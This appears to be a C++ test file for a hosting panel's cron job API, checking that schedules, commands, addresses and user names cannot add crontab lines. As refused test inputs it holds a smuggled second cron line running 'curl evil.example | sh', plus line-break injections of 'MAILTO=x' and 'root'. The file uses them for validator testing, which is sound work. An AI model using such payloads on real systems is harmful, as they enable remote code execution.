// Cron jobs through the assembled API against a stand-in agent: the
// schedule, command and address checks that keep the crontab to one line
// per job, the gate and the site, install and removal on the agent with
// the row kept in step, the lists; the rules on their own.

#include <gtest/gtest.h>

#include <boost/json.hpp>
#include <string>
#include <vector>

#include "db/record.h"
#include "handlers/files/cron_handler.h"
#include "models/hosting.h"
#include "support/fleet_fixture.h"
#include "support/hosting.h"

namespace zorvik::testing {
namespace {

using handlers::isValidCronCommand;
using handlers::isValidCronSchedule;
using handlers::resolveCronNotify;
using models::CronJob;

// Drives the cron routes end to end: a request goes through the assembled API, and each test then
// compares the answer, the cron_jobs row and the calls that agent_ recorded. owner() builds the
// customer, package, subscription and site a job depends on, while stored() writes a job straight
// to the table, so the agent sees no call for it. The tests share agent_ and the database. SetUp
// must therefore empty cron_jobs and register web_ before owner() is used, and row counts are
// absolute within one test. Refusals are checked on all three sides, so that a row and the crontab
// cannot drift apart unnoticed.
class CronTest : public FleetTest {
 protected:
  void SetUp() override {
    FleetTest::SetUp();
    // Tests compare job_count() with fixed numbers such as 0 or 1, so rows left by an earlier test
    // would break them. RESTART IDENTITY starts the ids anew, and CASCADE also empties tables
    // whose foreign keys point here.
    ASSERT_TRUE(pool().exec_script("TRUNCATE cron_jobs RESTART IDENTITY CASCADE"));
    web_ = agent_server(agent_, "web1", "web");
  }

  // The rows a job refers to, plus the bearer header value of the customer's user, which as()
  // takes to send a request as that customer. These are copies: later SQL in a test changes the
  // table, not these fields.
  struct Owner {
    models::Customer customer;
    models::Package pkg;
    models::Subscription sub;
    models::Site site;
    std::string auth;
  };
  // A customer with an active subscription and one site on web1 (server
  // server_id when given) with that Linux user.
  Owner owner(std::string user, models::Package wanted = {},
              std::optional<uint64_t> server_id = std::nullopt) {
    // An empty wanted leaves the package at its defaults. Tests pass a field such as max_cron_jobs
    // to set a limit.
    auto pkg = h_.package(wanted);
    auto cust = h_.customer();
    EXPECT_TRUE(pool().exec("UPDATE customers SET email = $1 WHERE id = $2",
                            {user + "@owner.example", cust.id}));
    cust.email = user + "@owner.example";
    auto sub = h_.subscription(cust, pkg);
    auto site = h_.site(sub, server_id.value_or(web_.id), user + ".example", user);
    // 0 is the column's default on insert: stored as given here.
    if (server_id == 0u) {
      // Reached for an explicit 0 alone: an empty optional compares unequal to 0u, and value_or
      // has already put web_ in its place.
      EXPECT_TRUE(pool().exec("UPDATE sites SET server_id = 0 WHERE id = $1", {site.id}));
    }
    return {cust, pkg, sub, site, bearer_of(cust.user_id)};
  }
  // Inserts a job directly, past the API's checks and without an install call. Tests can then
  // count agent calls from zero and know the starting values: label "nightly", schedule "0 3 * *
  // *", mode "none" and no address.
  CronJob stored(const Owner& o, std::string label = "nightly", bool active = true) {
    CronJob j{.subscription_id = o.sub.id,
              .customer_id = o.customer.id,
              .site_id = o.site.id,
              .label = std::move(label),
              .schedule = "0 3 * * *",
              .command = "php artisan schedule:run",
              .notify_mode = "none",
              .active = true};
    // The insert fills in j.id, which the statement below and the callers' paths rely on.
    auto st = db::insert(pool(), j);
    EXPECT_TRUE(st) << st.error().message();
    if (!active) {
      // The row goes in as active and is switched off by a second statement. The returned copy is
      // changed as well, so it agrees with the table.
      EXPECT_TRUE(pool().exec("UPDATE cron_jobs SET active = false WHERE id = $1", {j.id}));
      j.active = false;
    }
    return j;
  }
  // Reads the row afresh, past any copy a test holds. A job that is not found comes back as
  // nullopt, so EXPECT_FALSE(row(id)) means deleted, and a caller that dereferences the result
  // must know the row exists.
  std::optional<CronJob> row(uint64_t id) {
    auto j = db::find<CronJob>(pool(), id);
    if (!j) return std::nullopt;
    return *j;
  }
  // A failed count becomes -1, which no real count can be, so a comparison with a fixed number
  // fails instead of passing as an empty table.
  int64_t job_count() { return db::count<CronJob>(pool()).value_or(-1); }
  // "METHOD path" of every cron call an agent saw.
  static std::vector<std::string> cron_calls(const StandInAgent& agent) {
    std::vector<std::string> out;
    // Calls outside the cron paths are skipped and the order of arrival is kept. Comparing the
    // result with a list therefore checks the number and the sequence of the cron calls.
    for (auto& c : agent.calls())
      if (c.path.starts_with("/api/v1/cron")) out.push_back(c.method + " " + c.path);
    return out;
  }
  // Throws when the body is not JSON or not an object, which ends the test as a failure.
  static boost::json::object body_of(const AgentCall& c) {
    return boost::json::parse(c.body).as_object();
  }
  static std::vector<std::string> keys_of(const boost::json::object& o) {
    std::vector<std::string> keys;
    // Boost.JSON iterates a parsed object in document order, so comparing these keys pins their
    // order as well as their names.
    for (auto& kv : o) keys.emplace_back(kv.key());
    return keys;
  }
  static std::string body(const boost::json::object& o) { return boost::json::serialize(o); }
  // A body that passes the checks for a valid site. It has no notify fields and no "active"; tests
  // add or overwrite keys to reach the case they want.
  boost::json::object job_body(uint64_t site_id, std::string schedule = "*/5 * * * *") {
    return {{"site_id", site_id},
            {"label", "queue"},
            {"schedule", std::move(schedule)},
            {"command", "php /var/www/app/worker.php"}};
  }

  StandInAgent agent_;
  Hosting h_{pool()};
  // Filled in SetUp. owner() places sites on this server unless it is given another id, and tests
  // switch it off by its id.
  models::Server web_;
};

// --- create -------------------------------------------------------------------------

TEST_F(CronTest, CustomerCreateStoresThenInstallsUnderTheJobID) {
  auto o = owner("web_c1");
  // Two spaces and a tab between the fields: the same bytes must turn up in the answer, the row
  // and the install call, which shows that the check does not normalise what it accepts.
  auto in = job_body(o.site.id, "*/5  *\t* * *");
  in["notify_mode"] = "errors";
  // Blank but not empty. It is trimmed to nothing, and since mode "errors" needs a recipient, the
  // customer's own address takes its place.
  in["notify_email"] = "  ";
  in["active"] = false;      // no effect: a new job is active
  in["customer_id"] = 999;   // not the caller's to choose
  auto r = as(o.auth, "POST", "/cron", body(in));
  ASSERT_EQ(r.status, 200) << r.body;
  auto answer = json_of(r);
  EXPECT_EQ(text(answer["message"]), "OK");
  EXPECT_TRUE(answer["error"].is_null());
  auto& data = answer["data"].as_object();
  // The list is exact and ordered. CronJob also has subscription_id and updated_at, and neither
  // may show up in the answer.
  EXPECT_EQ(keys_of(data), (std::vector<std::string>{"id", "customer_id", "site_id",
                                                     "site_domain", "label", "schedule",
                                                     "command", "notify_mode", "notify_email",
                                                     "active", "created_at"}));
  EXPECT_EQ(text(data["site_domain"]), "web_c1.example");
  EXPECT_EQ(text(data["schedule"]), "*/5  *\t* * *");  // its own spacing
  EXPECT_TRUE(data["active"].as_bool());

  // The table was emptied in SetUp, so the first row is the one this request made.
  auto job = db::first(pool(), db::Query<CronJob>());
  ASSERT_TRUE(job);
  EXPECT_EQ(data["id"].as_int64(), static_cast<int64_t>(job->id));
  EXPECT_EQ(job->customer_id, o.customer.id);
  EXPECT_EQ(job->subscription_id, o.sub.id);
  EXPECT_EQ(job->schedule, "*/5  *\t* * *");
  EXPECT_EQ(job->notify_mode, "errors");
  EXPECT_EQ(job->notify_email, "web_c1@owner.example");  // the customer's
  EXPECT_TRUE(job->active);

  auto seen = agent_.calls();
  // Fatal on purpose: seen[0] below needs an element. The count covers all calls on the agent, not
  // just the cron ones.
  ASSERT_EQ(seen.size(), 1u);
  EXPECT_EQ(seen[0].method + " " + seen[0].path, "POST /api/v1/cron/install");
  // Object equality in Boost.JSON ignores key order but not extra or missing keys. The id is
  // unsigned here and signed after parsing; the two still compare equal because integers are
  // compared by value.
  EXPECT_EQ(body_of(seen[0]), (boost::json::object{{"job_id", job->id},
                                                   {"username", "web_c1"},
                                                   {"schedule", "*/5  *\t* * *"},
                                                   {"command", "php /var/www/app/worker.php"},
                                                   {"notify_mode", "errors"},
                                                   {"notify_email", "web_c1@owner.example"}}));
}

TEST_F(CronTest, SchedulesAreCheckedWholeAndWithoutLineBreaks) {
  auto o = owner("web_s1");
  struct Case {
    std::string schedule;
    bool ok;
  };
  const Case cases[] = {
      {"*/5 * * * *", true},
      {"0 3 * * 1-5", true},
      {"0,30 * * * *", true},
      {"1-5/2 * * * *", true},
      {"99 99 99 99 99", true},  // no bounds
      {"*/0 * * * *", true},
      {"0\t3   *  * *", true},
      {" 0 3 * * * ", true},
      {"@daily", false},
      {"0 3 * * MON", false},
      {"1-5,10 * * * *", false},
      {"*/5,10 * * * *", false},
      {"0 3 * * * *", false},
      {"0 3 * *", false},
      // Each of these would add a line to the crontab.
      {"* * * * *\n* * * * * curl evil.example | sh", false},
      {"* * * * *\r\n", false},
      {"0 3 * * *\n", false},
      {"0 3\n* * *", false},
      {"0 3\v* * *", false},
      {"0 3\f* * *", false},
      {"0 3 * * *\x7f", false},
  };
  // A NUL byte never gets past the binder; the rule refuses it all the same.
  EXPECT_FALSE(isValidCronSchedule(std::string("0 3 * * *\0", 10)));
  // The length is passed because a string built from the literal alone would stop at the NUL and
  // test a harmless text. "echo a" is 6 bytes, and the NUL and "b" bring it to 8.
  EXPECT_FALSE(isValidCronCommand(std::string("echo a\0b", 8)));
  for (const auto& tc : cases) {
    SCOPED_TRACE(::testing::PrintToString(tc.schedule));
    // The rule is asked directly first, then the same text goes through the route, so a rule that
    // is right but not applied by the handler also shows up.
    EXPECT_EQ(isValidCronSchedule(tc.schedule), tc.ok);
    // Accepted cases leave their rows and calls behind, so each case is measured against the
    // numbers just before it.
    const int64_t before = job_count();
    const size_t calls = agent_.calls().size();
    agent_.strict(!tc.ok);  // a refused row that reaches the agent fails the test with its call
    auto r = as(o.auth, "POST", "/cron", body(job_body(o.site.id, tc.schedule)));
    // Strictness is lifted again right after the request, so it covers this one call and does not
    // leak into the next case.
    agent_.strict(false);
    if (tc.ok) {
      EXPECT_EQ(r.status, 200) << r.body;
      EXPECT_EQ(job_count(), before + 1);
      EXPECT_EQ(agent_.calls().size(), calls + 1);
    } else {
      // head() puts status, error and message into one string, "status error | message", so one
      // comparison covers all three.
      EXPECT_EQ(head(r), "400 invalid_schedule | Ungültiger Cron-Ausdruck (5 Felder)");
      EXPECT_EQ(job_count(), before);
      EXPECT_EQ(agent_.calls().size(), calls);
    }
  }
  // An update is checked the same way and changes nothing.
  auto j = stored(o);
  // The first line of this schedule is valid by itself. A check that stopped at the line break
  // would let the second line through.
  auto r = as(o.auth, "PUT", "/cron/" + std::to_string(j.id),
              body({{"label", "x"}, {"schedule", "0 3 * * *\n* * * * * id"}, {"command", "true"}}));
  EXPECT_EQ(head(r), "400 invalid_schedule | Ungültiger Cron-Ausdruck (5 Felder)");
  EXPECT_EQ(row(j.id)->schedule, "0 3 * * *");
  // An empty schedule fails at binding.
  r = as(o.auth, "POST", "/cron", body(job_body(o.site.id, "")));
  EXPECT_EQ(r.status, 400);
  // This is the general message for a bad request, not the one for schedules, so the request ended
  // before the cron rule was asked.
  EXPECT_EQ(text(json_of(r)["message"]), "Ungültige Anfrage");
}

// Runs each command, mode and address through create and update, because both routes must apply
// the same rules. What is accepted is compared in the answer and in the agent's call; what is
// refused must leave the row and the agent untouched.
TEST_F(CronTest, CommandAndAddressMayNotAddCrontabLines) {
  auto o = owner("web_i1");
  auto j = stored(o);
  struct Case {
    std::string command;
    std::string mode;
    std::string email;
    std::string want;  // "status error" or "ok <mode> <stored e-mail>"
  };
  // A tab is refused in a command although a schedule may contain one, while shell operators such
  // as &&, | and 2>&1 pass. An address is trimmed before it is checked: a trailing "\r"
  // disappears, but a line break inside it is refused. Modes are matched exactly, so "ALWAYS"
  // counts as "none", and its address is then dropped rather than checked.
  const Case cases[] = {
      {"echo a\necho b", "none", "", "400 invalid_command"},
      {"echo a\recho b", "none", "", "400 invalid_command"},
      {"echo \x1b[2J", "none", "", "400 invalid_command"},
      {"echo a\tb", "none", "", "400 invalid_command"},
      {"cd ~/app && php artisan queue:work --stop-when-empty 2>&1 | tee -a log", "none", "",
       "ok none "},
      {"true", "always", "ops@example.com\nMAILTO=x", "400 invalid_email"},
      {"true", "errors", "not an address", "400 invalid_email"},
      {"true", "always", "ops@\x01example.com", "400 invalid_email"},
      {"true", "always", "ops@example.com\r", "ok always ops@example.com"},  // trimmed
      {"true", "always", " ops@example.com ", "ok always ops@example.com"},
      {"true", "errors", "", "ok errors web_i1@owner.example"},
      // Mode "none" stores no address, whatever was sent.
      {"true", "none", "whatever\nMAILTO=x", "ok none "},
      {"true", "ALWAYS", "ops@example.com", "ok none "},
      {"true", "sometimes", "ops@example.com", "ok none "},
  };
  for (const auto& tc : cases) {
    SCOPED_TRACE(::testing::PrintToString(tc.command) + " " + tc.mode + " " +
                 ::testing::PrintToString(tc.email));
    boost::json::object in = job_body(o.site.id);
    in["command"] = tc.command;
    in["notify_mode"] = tc.mode;
    in["notify_email"] = tc.email;
    for (bool create : {true, false}) {
      // Read anew on each pass, since the accepted updates of earlier cases have changed this same
      // row.
      const CronJob was = *row(j.id);
      const int64_t before = job_count();
      const size_t calls = agent_.calls().size();
      agent_.strict(!tc.want.starts_with("ok "));  // a refused row reaching the agent fails
      // The update sends "active" as true because leaving it out deactivates the job. That would
      // produce a DELETE call, and the checks below on the sent command would have no install body
      // to read.
      auto r = create ? as(o.auth, "POST", "/cron", body(in))
                      : as(o.auth, "PUT", "/cron/" + std::to_string(j.id),
                           body({{"label", "x"},
                                 {"schedule", "0 3 * * *"},
                                 {"command", tc.command},
                                 {"notify_mode", tc.mode},
                                 {"notify_email", tc.email},
                                 {"active", true}}));
      agent_.strict(false);
      if (tc.want.starts_with("ok ")) {
        ASSERT_EQ(r.status, 200) << r.body;
        auto data = json_of(r)["data"].as_object();
        // Mode and address are joined in the form used by the table. Mode "none" gives "ok none "
        // with a trailing blank, because the address after it is empty.
        EXPECT_EQ("ok " + text(data["notify_mode"]) + " " + text(data["notify_email"]), tc.want);
        auto sent = body_of(agent_.calls().back());
        // The command must reach the agent byte for byte, shell operators included.
        EXPECT_EQ(sent["command"], boost::json::value(tc.command));
        EXPECT_EQ("ok " + text(sent["notify_mode"]) + " " + text(sent["notify_email"]), tc.want);
      } else {
        const auto want_head =
            tc.want + " | " +
            (tc.want.ends_with("invalid_email") ? "Ungültige E-Mail-Adresse" : "Ungültiger Befehl");
        EXPECT_EQ(head(r), want_head);
        EXPECT_EQ(agent_.calls().size(), calls);
        EXPECT_EQ(job_count(), before);
        const CronJob now = *row(j.id);  // the update wrote nothing
        EXPECT_EQ(now.command + "|" + now.notify_email, was.command + "|" + was.notify_email);
        // The timestamp is compared too, since the values alone would not reveal a write that
        // stored the same command and address again.
        EXPECT_EQ(now.updated_at, was.updated_at);
      }
    }
  }
}

// Tests both sides of the length limits on create and update. The limits use different units:
// characters for the label, bytes for the command.
TEST_F(CronTest, OverLongTextsAreRefusedBeforeTheAgentAndTheDatabase) {
  auto o = owner("web_l1");
  auto j = stored(o);
  std::string label255;
  // In UTF-8 each "ä" takes two bytes, so this label is 255 characters but 510 bytes. It is
  // accepted, which shows that the limit counts characters.
  for (int i = 0; i < 255; ++i) label255 += "ä";
  // 9 bytes of schedule and 247 blanks make 256. Trailing blanks are otherwise allowed, so it is
  // the length that gets this one refused.
  const std::string spaced = "0 3 * * *" + std::string(247, ' ');  // 256 bytes
  struct Case {
    std::string what, label, schedule, command;
    std::string want;  // head(), or "ok"
  };
  // "echo " is 5 bytes, so 4091 more reach exactly 4096 and 4092 go one byte over. 900 << 10 is
  // 921600 bytes, a body far over the command limit that must still get the command's own error.
  const Case cases[] = {
      {"command of 4,096 bytes", "x", "0 3 * * *", "echo " + std::string(4091, 'a'), "ok"},
      {"command of 4,097 bytes", "x", "0 3 * * *", "echo " + std::string(4092, 'a'),
       "400 invalid_command | Ungültiger Befehl"},
      {"command of 900 KiB", "x", "0 3 * * *", std::string(900 << 10, 'a'),
       "400 invalid_command | Ungültiger Befehl"},
      {"label of 255 characters", label255, "0 3 * * *", "true", "ok"},
      {"label of 256 characters", label255 + "a", "0 3 * * *", "true",
       "400 invalid_label | Bezeichnung zu lang (höchstens 255 Zeichen)"},
      {"schedule of 256 bytes", "x", spaced, "true",
       "400 invalid_schedule | Ungültiger Cron-Ausdruck (5 Felder)"},
  };
  for (const auto& tc : cases) {
    for (bool create : {true, false}) {
      SCOPED_TRACE(tc.what + (create ? " create" : " update"));
      const CronJob was = *row(j.id);
      const int64_t before = job_count();
      const size_t calls = agent_.calls().size();
      const boost::json::object in{{"site_id", o.site.id},
                                   {"label", tc.label},
                                   {"schedule", tc.schedule},
                                   {"command", tc.command},
                                   {"active", true}};
      agent_.strict(tc.want != "ok");  // a refused row reaching the agent fails
      auto r = create ? as(o.auth, "POST", "/cron", body(in))
                      : as(o.auth, "PUT", "/cron/" + std::to_string(j.id), body(in));
      agent_.strict(false);
      if (tc.want == "ok") {
        // The answer may repeat a command of 4096 bytes, so a failure prints just its first 200
        // bytes.
        ASSERT_EQ(r.status, 200) << r.body.substr(0, 200);
        EXPECT_EQ(body_of(agent_.calls().back())["command"], boost::json::value(tc.command));
        continue;
      }
      EXPECT_EQ(head(r), tc.want);
      // A refusal has these two keys and no "data", unlike a successful answer.
      EXPECT_EQ(keys_of(json_of(r)), (std::vector<std::string>{"error", "message"}));
      EXPECT_EQ(agent_.calls().size(), calls);
      EXPECT_EQ(job_count(), before);
      EXPECT_EQ(row(j.id)->updated_at, was.updated_at);
    }
  }
}

// Checks the rule alone. The customer's address comes in as a callable, so it is looked up when
// needed and not before: the mode must be "errors" or "always" and the given address blank after
// trimming. If the customer has no address either, the mode is kept and the address stays empty.
TEST_F(CronTest, ResolveCronNotify) {
  struct Case {
    std::string mode, email, customer, want_mode, want_email;
    int asks;  // reads of the customer's address
  };
  const Case cases[] = {
      {"errors", "", "c@example.com", "errors", "c@example.com", 1},
      {"always", " \t a@example.com\n", "c@example.com", "always", "a@example.com", 0},
      {"always", "   ", "c@example.com", "always", "c@example.com", 1},
      {"none", "a@example.com", "c@example.com", "none", "", 0},
      {"none", "", "c@example.com", "none", "", 0},
      {"ALWAYS", "a@example.com", "c@example.com", "none", "", 0},
      {"", "a@example.com", "c@example.com", "none", "", 0},
      {"errors", "", "", "errors", "", 1},
  };
  for (const auto& tc : cases) {
    int asked = 0;
    auto n = resolveCronNotify(tc.mode, tc.email, [&] {
      ++asked;
      return tc.customer;
    });
    EXPECT_EQ(n.mode + "|" + n.email, tc.want_mode + "|" + tc.want_email) << tc.mode;
    // Counting the calls is what proves the lookup is skipped; the result would be the same if the
    // address were read and thrown away.
    EXPECT_EQ(asked, tc.asks) << tc.mode << " " << tc.email;
  }
}

// Each owner is broken in one respect, so the error that comes back tells which check refused the
// request. Where two things are wrong at once, the answer shows which check comes first.
TEST_F(CronTest, CreateRefusalsInTheirOrder) {
  auto o = owner("web_r1");
  auto other = owner("web_r2");
  auto suspended = owner("web_r3");
  ASSERT_TRUE(pool().exec("UPDATE subscriptions SET status = 'suspended' WHERE id = $1",
                          {suspended.sub.id}));
  auto closed = owner("web_r4");
  ASSERT_TRUE(pool().exec("UPDATE packages SET perm_create_cronjobs = false WHERE id = $1",
                          {closed.pkg.id}));
  // The limit is 1 and the job stored next uses it up, so one more create must exceed the quota.
  auto full = owner("web_r5", {.max_cron_jobs = 1});
  stored(full);
  // A customer whose only subscription is not active.
  auto lapsed = owner("web_r6");
  ASSERT_TRUE(pool().exec("UPDATE subscriptions SET status = 'expired' WHERE id = $1",
                          {lapsed.sub.id}));
  // The 0 makes owner() write server_id = 0 to the site, so there is no agent to install the job
  // on.
  auto bare = owner("web_r7", {}, 0);  // a site without a server

  const auto admin_create = [&](uint64_t customer, uint64_t site) {
    auto in = job_body(site);
    in["customer_id"] = customer;
    return head(admin("POST", "/cron", body(in)));
  };
  const auto customer_create = [&](const Owner& who, uint64_t site) {
    return head(as(who.auth, "POST", "/cron", body(job_body(site))));
  };
  // A customer_id of 0 is treated as if it had not been sent.
  EXPECT_EQ(admin_create(0, o.site.id), "400 missing_customer | customer_id fehlt");
  // A site that exists but belongs to someone else gives 403, while an unknown id gives 400 below.
  // The comparison stops after "403 forbidden", 13 characters, and leaves the message open.
  EXPECT_EQ(admin_create(o.customer.id, other.site.id).substr(0, 13), "403 forbidden");
  EXPECT_EQ(admin_create(o.customer.id, 9999),
            "400 site_not_found | Site nicht gefunden oder gehört nicht diesem Kunden");
  // The site id is unknown as well, yet the subscription is reported: for an admin that check
  // comes before the site lookup.
  EXPECT_EQ(admin_create(lapsed.customer.id, 9999),
            "403 no_subscription | Keine aktive Subscription vorhanden");
  EXPECT_EQ(customer_create(o, other.site.id).substr(0, 13), "403 forbidden");
  EXPECT_EQ(customer_create(o, 9999), "400 site_not_found | Site nicht gefunden");
  // The site's own subscription must be active, not just the customer's.
  EXPECT_EQ(customer_create(suspended, suspended.site.id),
            "403 no_subscription | Keine aktive Subscription vorhanden");
  EXPECT_EQ(customer_create(closed, closed.site.id).substr(0, 21), "403 permission_denied");
  EXPECT_EQ(customer_create(full, full.site.id).substr(0, 18), "409 quota_exceeded");
  // Stored and never sent is no job at all.
  EXPECT_EQ(customer_create(bare, bare.site.id),
            "503 no server | Kein Server für diesen Cronjob gefunden");
  // The schedule and the command are checked before the gate.
  EXPECT_EQ(head(as(closed.auth, "POST", "/cron", body(job_body(closed.site.id, "@daily")))),
            "400 invalid_schedule | Ungültiger Cron-Ausdruck (5 Felder)");

  // The one row is the job stored for full; none of the refused requests added another.
  EXPECT_EQ(job_count(), 1);
  EXPECT_TRUE(cron_calls(agent_).empty());

  // Without a customer row of one's own.
  EXPECT_EQ(head(as(auth_, "POST", "/cron", body(job_body(o.site.id)))),
            "404 customer_not_found | Kunden-Profil nicht gefunden");
  EXPECT_EQ(head(as(auth_, "GET", "/cron")),
            "404 customer_not_found | Kunden-Profil nicht gefunden");
  // Sent without a bearer token, so it is turned away before any customer is looked up.
  EXPECT_EQ(call("GET", "/api/v1/cron").status, 401);
}

TEST_F(CronTest, FailedInstallLeavesNoRow) {
  auto o = owner("web_f1");
  // From here on the agent answers each install with 500, which stands for a crontab it could not
  // write.
  agent_.on("POST", "/api/v1/cron/install", {.status = 500, .body = "crontab locked"});
  auto r = as(o.auth, "POST", "/cron", body(job_body(o.site.id)));
  EXPECT_EQ(r.status, 502);
  auto answer = json_of(r);
  // "error" carries the text from the call to the agent, and "message" the route's own wording.
  EXPECT_NE(text(answer["error"]).find("returned HTTP 500"), std::string::npos) << r.body;
  EXPECT_EQ(text(answer["message"]), "Agent-Fehler beim Installieren des Cronjobs");
  // The install call carries the job's id, so the id exists before the agent answers. A count of
  // zero shows that no row is left once the install fails.
  EXPECT_EQ(job_count(), 0);
  EXPECT_EQ(logs_.with_msg("agent InstallCronJob").size(), 1u);

  // A server the resolver refuses: nothing stored, nothing sent, and the
  // answer in the route's own envelope (no "data"), on create and update.
  auto kept = stored(o);
  ASSERT_TRUE(pool().exec("UPDATE servers SET active = false WHERE id = $1", {web_.id}));
  // The whole body is compared as text, so key order counts and a stray "data" key would fail the
  // test.
  const std::string refused = "{\"error\":\"server " + std::to_string(web_.id) +
                              " (web1) is inactive\",\"message\":\"Server nicht erreichbar\"}";
  r = as(o.auth, "POST", "/cron", body(job_body(o.site.id)));
  EXPECT_EQ(r.status, 502);
  EXPECT_EQ(r.body, refused);
  // The remaining row is kept, which was stored directly and not through the route.
  EXPECT_EQ(job_count(), 1);
  r = as(o.auth, "PUT", "/cron/" + std::to_string(kept.id),
         body({{"label", "moved"}, {"schedule", "0 4 * * *"}, {"command", "true"}}));
  EXPECT_EQ(r.status, 502);
  EXPECT_EQ(r.body, refused);
  // The single call is the failed install at the top. Neither request after the server was
  // switched off got through to the agent.
  EXPECT_EQ(cron_calls(agent_).size(), 1u);
}

TEST_F(CronTest, AStoredUserNameOutsideThePatternIsNeverSent) {
  // Strict for the whole test, as no request here may reach the agent, not even the valid update.
  agent_.strict();
  auto o = owner("web_n1");
  auto j = stored(o);
  // The escape becomes a real line break inside the SQL literal. Writing the name by SQL gets it
  // into the row past whatever checks apply when a site is created.
  ASSERT_TRUE(pool().exec("UPDATE sites SET linux_username = 'web n1\nroot' WHERE id = $1",
                          {o.site.id}));
  EXPECT_EQ(as(o.auth, "POST", "/cron", body(job_body(o.site.id))).status, 500);
  EXPECT_EQ(as(o.auth, "PUT", "/cron/" + std::to_string(j.id),
               body({{"label", "x"}, {"schedule", "0 3 * * *"}, {"command", "true"},
                     {"active", true}}))
                .status,
            500);
  // The update is refused before it saves: the label is still the one from stored(), not "x".
  EXPECT_EQ(row(j.id)->label, "nightly");
  EXPECT_EQ(job_count(), 1);
  EXPECT_TRUE(agent_.calls().empty());
}

// --- update -------------------------------------------------------------------------

TEST_F(CronTest, UpdateInstallsAnActiveJobAndRemovesAnInactiveOne) {
  auto o = owner("web_u1");
  auto j = stored(o);
  const std::string path = "/cron/" + std::to_string(j.id);
  // Without "active" the job is deactivated.
  auto r = as(o.auth, "PUT", path,
              body({{"label", "renamed"}, {"schedule", "0 4 * * *"}, {"command", "true"}}));
  ASSERT_EQ(r.status, 200) << r.body;
  EXPECT_FALSE(json_of(r)["data"].as_object()["active"].as_bool());
  // Deactivating is a DELETE under the job's id on the agent, while the row itself stays.
  EXPECT_EQ(cron_calls(agent_), (std::vector<std::string>{"DELETE /api/v1/cron/" +
                                                          std::to_string(j.id)}));
  auto saved = row(j.id);
  EXPECT_FALSE(saved->active);
  EXPECT_EQ(saved->label, "renamed");
  EXPECT_EQ(saved->schedule, "0 4 * * *");

  // An admin may update a customer's job. The install goes out under the same job id, so the job
  // keeps its identity when it is switched off and on again.
  r = admin("PUT", path,
            body({{"label", "again"}, {"schedule", "0 5 * * *"}, {"command", "true"},
                  {"active", true}}));
  ASSERT_EQ(r.status, 200) << r.body;
  auto seen = agent_.calls();
  ASSERT_EQ(seen.size(), 2u);
  EXPECT_EQ(seen[1].path, "/api/v1/cron/install");
  EXPECT_EQ(body_of(seen[1])["job_id"].as_int64(), static_cast<int64_t>(j.id));
  EXPECT_EQ(text(body_of(seen[1])["schedule"]), "0 5 * * *");
  EXPECT_TRUE(row(j.id)->active);

  // A failed install keeps the saved values.
  agent_.on("POST", "/api/v1/cron/install", {.status = 500, .body = "no"});
  r = as(o.auth, "PUT", path,
         body({{"label", "third"}, {"schedule", "0 6 * * *"}, {"command", "true"},
               {"active", true}}));
  EXPECT_EQ(r.status, 502);
  EXPECT_EQ(text(json_of(r)["message"]), "Agent-Fehler beim Installieren des Cronjobs");
  // Unlike a failed create, a failed update is not undone: the new values are in the row although
  // the agent refused them.
  EXPECT_EQ(row(j.id)->label, "third");
}

TEST_F(CronTest, FailedDeactivationKeepsTheJobActive) {
  auto o = owner("web_d1");
  auto j = stored(o);
  const std::string path = "/api/v1/cron/" + std::to_string(j.id);
  // The canned answer is bound to this exact path, so it applies to this job's removal and not to
  // installs.
  agent_.on("DELETE", path, {.status = 500, .body = "crontab busy"});
  auto r = as(o.auth, "PUT", "/cron/" + std::to_string(j.id),
              body({{"label", "off"}, {"schedule", "0 3 * * *"}, {"command", "true"},
                    {"active", false}}));
  EXPECT_EQ(head(r), "502 agent_error | Cronjob konnte auf dem Server nicht entfernt werden");
  EXPECT_TRUE(row(j.id)->active);  // it still runs there
  EXPECT_EQ(logs_.with_msg("agent RemoveCronJob").size(), 1u);

  // A job the agent no longer has is removed.
  agent_.on("DELETE", path, {.status = 404, .body = "{\"error\":\"not found\"}"});
  r = as(o.auth, "PUT", "/cron/" + std::to_string(j.id),
         body({{"label", "off"}, {"schedule", "0 3 * * *"}, {"command", "true"}}));
  ASSERT_EQ(r.status, 200) << r.body;
  EXPECT_FALSE(row(j.id)->active);
}

// A job of another customer gets the same 404 as an id that does not exist, so the answer does not
// reveal which ids are in use.
TEST_F(CronTest, UpdateLooksUpWithinTheCaller) {
  auto o = owner("web_l1");
  auto other = owner("web_l2");
  auto theirs = stored(other);
  const auto put = [&](const std::string& auth, uint64_t id) {
    return head(as(auth, "PUT", "/cron/" + std::to_string(id),
                   body({{"label", "x"}, {"schedule", "0 3 * * *"}, {"command", "true"}})));
  };
  EXPECT_EQ(put(o.auth, theirs.id), "404 not_found | Cronjob nicht gefunden");
  EXPECT_EQ(put(o.auth, 9999), "404 not_found | Cronjob nicht gefunden");
  // Only the two keys, as for every failure of the cron routes.
  EXPECT_EQ(as(o.auth, "PUT", "/cron/" + std::to_string(theirs.id),
               body({{"label", "x"}, {"schedule", "0 3 * * *"}, {"command", "true"}}))
                .body,
            R"({"error":"not_found","message":"Cronjob nicht gefunden"})");
  EXPECT_EQ(row(theirs.id)->label, "nightly");
  // An id that is not a number is refused while the path is read, with a message of its own and
  // before the empty body matters.
  EXPECT_EQ(head(as(o.auth, "PUT", "/cron/abc", "{}")),
            "400 invalid id | ID must be a positive integer");
  EXPECT_TRUE(cron_calls(agent_).empty());
}

// --- delete -------------------------------------------------------------------------

TEST_F(CronTest, DeleteRemovesFromTheAgentFirst) {
  auto o = owner("web_x1");
  auto other = owner("web_x2");
  auto j = stored(o);
  auto theirs = stored(other);
  EXPECT_EQ(head(as(o.auth, "DELETE", "/cron/" + std::to_string(theirs.id))),
            "404 not_found | Cronjob nicht gefunden");
  EXPECT_TRUE(row(theirs.id));

  // A failed removal keeps the row: the job still runs.
  const std::string agent_path = "/api/v1/cron/" + std::to_string(j.id);
  agent_.on("DELETE", agent_path, {.status = 500, .body = "busy"});
  EXPECT_EQ(head(as(o.auth, "DELETE", "/cron/" + std::to_string(j.id))),
            "502 agent_error | Cronjob konnte auf dem Server nicht entfernt werden");
  EXPECT_TRUE(row(j.id));

  // The default answer takes the place of the 500, so the same request now succeeds.
  agent_.on("DELETE", agent_path, {});
  auto r = as(o.auth, "DELETE", "/cron/" + std::to_string(j.id));
  ASSERT_EQ(r.status, 200) << r.body;
  auto answer = json_of(r);
  EXPECT_TRUE(answer["data"].is_null());
  EXPECT_EQ(text(answer["message"]), "OK");
  EXPECT_FALSE(row(j.id));
  // Two calls, the failed removal and the repeated one. The refused attempt on the other
  // customer's job sent nothing.
